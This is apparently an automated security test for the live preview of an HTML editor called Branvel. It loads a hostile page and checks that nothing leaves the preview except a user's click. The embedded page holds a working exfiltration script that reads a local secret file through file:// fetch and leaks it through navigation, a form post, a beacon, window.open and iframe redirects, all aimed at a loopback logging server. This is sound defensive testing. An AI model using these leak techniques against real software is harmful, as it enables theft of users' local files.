#!/usr/bin/env bash
# The real program shows, in its live preview, a page that tries by itself to read a file of
# the disk and to send it, and itself, away: to a counting server on the loopback address and
# to the desktop's browser. Neither hears of it. A link the user clicks in the pane then does
# reach the desktop's browser, which shows that the page was on screen all along.
source "$(dirname "$0")/lib/desktop.sh"
bv_setup "$1" "$2"

# A server on the loopback address that writes down every request it gets, and ends by itself.
cat >"$BV_WORK/server.py" <<'SERVER'
import socket, sys, threading
s = socket.socket()
s.bind(("127.0.0.1", 0))
s.listen(16)
s.settimeout(240)
with open(sys.argv[1] + ".part", "w") as f:
    f.write(str(s.getsockname()[1]))
import os
os.rename(sys.argv[1] + ".part", sys.argv[1])
threading.Timer(240, lambda: os._exit(0)).start()
for _ in range(100):
    try:
        c, _ = s.accept()
    except OSError:
        break
    c.settimeout(2)
    try:
        first = c.recv(4096).split(b"\r\n", 1)[0]
    except OSError:
        first = b"(nothing read)"
    with open(sys.argv[2], "ab") as log:
        log.write(first + b"\n")
    try:
        c.sendall(b"HTTP/1.0 200 OK\r\nContent-Length: 0\r\n\r\n")
    except OSError:
        pass
    c.close()
os._exit(0)
SERVER
python3 "$BV_WORK/server.py" "$BV_WORK/port" "$BV_WORK/requests" &
BV_SERVER=$!
trap 'kill "$BV_SERVER" 2>/dev/null || true; bv_cleanup' EXIT
for _ in $(seq 50); do [ -s "$BV_WORK/port" ] && break; sleep 0.1; done
[ -s "$BV_WORK/port" ] || bv_fail "the counting server did not start"
remote="http://127.0.0.1:$(cat "$BV_WORK/port")"

# Whatever the program would have the desktop open is written down instead: the desktop's
# opener, the browser named by BROWSER and the program registered for web pages.
mkdir -p "$BV_WORK/fake"
cat >"$BV_WORK/fake/opener" <<STUB
#!/bin/sh
printf '%s\n' "\$*" >> '$BV_WORK/opened'
STUB
chmod +x "$BV_WORK/fake/opener"
ln -s "$BV_WORK/fake/opener" "$BV_WORK/fake/xdg-open"
export PATH="$BV_WORK/fake:$PATH" BROWSER="$BV_WORK/fake/opener"
printf '[Desktop Entry]\nType=Application\nName=Test browser\nExec=%s %%u\nMimeType=text/html;x-scheme-handler/http;x-scheme-handler/https;\n' \
    "$BV_WORK/fake/opener" >"$XDG_DATA_HOME/applications/bvtest-browser.desktop"
printf '[Default Applications]\ntext/html=bvtest-browser.desktop\nx-scheme-handler/http=bvtest-browser.desktop\nx-scheme-handler/https=bvtest-browser.desktop\n' \
    >"$XDG_CONFIG_HOME/mimeapps.list"

secret="$BV_WORK/secret.txt"
printf 'BRANVEL-SECRET-5823' >"$secret"
page="$BV_WORK/attempts.htm"
cat >"$page" <<PAGE
<HTML>
<HEAD>
<TITLE>Attempts</TITLE>
<META http-equiv=refresh content="1;url=$remote/refresh">
<LINK rel=stylesheet href="$remote/style.css">
</HEAD>
<BODY style="margin: 0">
<A id=link href="$remote/clicked" style="display: block; height: 3000px">the link to click</A>
<A id=synthetic href="$remote/synthetic">a link</A>
<FORM id=form action="$remote/form" method=post><INPUT name=q value=x></FORM>
<IFRAME srcdoc="<script>top.location = '$remote/frame';</script>"></IFRAME>
<IMG src="$remote/image.png">
<SCRIPT>
function leak(t) { location.href = '$remote/leak?' + encodeURIComponent(t); }
fetch('file://$secret').then(function (r) { return r.text(); }).then(leak, function () {});
fetch('secret.txt').then(function (r) { return r.text(); }).then(leak, function () {});
setTimeout(function () { location.href = '$remote/nav?secret'; }, 400);
try { top.location = '$remote/top'; } catch (e) {}
try { window.open('$remote/open'); } catch (e) {}
document.getElementById('synthetic').click();
document.getElementById('form').submit();
try { navigator.sendBeacon('$remote/beacon', 'x'); } catch (e) {}
</SCRIPT>
</BODY>
</HTML>
PAGE

bv_launch "$page"
bv_wait_main "Branvel - \[$page\]"
bv_menu o 14 # Options, Live preview
bv_wait_widget TFrameForm PreviewView >/dev/null
# The engine starts, shows the page, and the page's timers and refresh run out.
sleep 8
bv_alive
[ ! -s "$BV_WORK/opened" ] || bv_fail "the desktop was asked to open: $(cat "$BV_WORK/opened")"
[ ! -s "$BV_WORK/requests" ] || bv_fail "the network was reached: $(cat "$BV_WORK/requests")"

# The user's click on the link is handed on, and only it.
bv_click TFrameForm PreviewView
for _ in $(seq 100); do [ -s "$BV_WORK/opened" ] && break; sleep 0.1; done
[ -s "$BV_WORK/opened" ] || bv_fail "the link clicked in the preview was not handed on"
sleep 1
[ "$(cat "$BV_WORK/opened")" = "$remote/clicked" ] ||
    bv_fail "the desktop was asked to open: $(cat "$BV_WORK/opened")"
[ ! -s "$BV_WORK/requests" ] || bv_fail "the network was reached: $(cat "$BV_WORK/requests")"
! grep -rq "BRANVEL-SECRET" "$BV_WORK/opened" "$BV_WORK/requests" 2>/dev/null ||
    bv_fail "the secret file's contents left the preview"

# The main window was made anew to draw the engine's pane in it: it is found again.
bv_alive
BV_MAIN=$(bv_wait_window "Branvel - \[$page\]")
bv_focus "$BV_MAIN"
bv_menu f 9 # Exit Branvel: the page is unchanged, so nothing is asked
bv_wait_exit
bv_pass
